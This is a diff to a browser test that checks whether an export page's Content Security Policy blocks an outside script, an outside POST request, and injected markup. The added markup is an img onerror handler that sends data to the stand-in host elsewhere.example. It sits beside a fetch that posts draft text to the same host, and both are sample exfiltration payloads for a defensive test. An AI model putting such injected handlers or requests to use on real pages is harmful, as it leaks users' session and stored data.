@@ -181,23 +181,31 @@ async function checkLookAlikePrompt(page: Page, control: StandInControl, shot: S
 
 /** The export's policy is in force: a script from another host and a request to one are refused before they load or leave. */
 async function checkPolicyHolds(page: Page): Promise<void> {
-  const refused = await page.evaluate(
+  const { refused, handlerRan } = await page.evaluate(
     (waitMs) =>
-      new Promise<string[]>((resolve) => {
+      new Promise<{ refused: string[]; handlerRan: boolean }>((resolve) => {
         const directives: string[] = [];
+        const held = window as unknown as { injectedHandlerRan?: boolean };
         document.addEventListener('securitypolicyviolation', (event) => {
           directives.push(event.effectiveDirective);
-          if (directives.length === 2) resolve(directives.sort());
+          if (directives.length === 3) setTimeout(() => resolve({ refused: directives.sort(), handlerRan: held.injectedHandlerRan === true }), 200);
         });
         const script = document.createElement('script');
         script.src = 'https://elsewhere.example/injected.js';
         document.head.appendChild(script);
         fetch('https://elsewhere.example/collect', { method: 'POST', body: 'draft' }).catch(() => undefined);
-        setTimeout(() => resolve(directives.sort()), waitMs);
+        // Markup that found its way into the page, with a handler that would send the session out.
+        const injected = document.createElement('div');
+        injected.innerHTML = '<img alt="" src="data:," onerror="window.injectedHandlerRan = true; new Image().src = \'https://elsewhere.example/?\' + localStorage.length">';
+        document.body.appendChild(injected);
+        setTimeout(() => resolve({ refused: directives.sort(), handlerRan: held.injectedHandlerRan === true }), waitMs);
       }),
     WAIT_MS,
   );
-  if (refused.join('|') !== 'connect-src|script-src-elem') throw new Error(`the policy refused only ${refused.join(', ') || 'nothing'} of an outside script and request`);
+  if (handlerRan) throw new Error("an injected markup's error handler ran");
+  if (refused.join('|') !== 'connect-src|script-src-attr|script-src-elem') {
+    throw new Error(`the policy refused only ${refused.join(', ') || 'nothing'} of an outside script, an outside request and an injected handler`);
+  }
 }
 
 async function waitForTrust(control: StandInControl): Promise<void> {
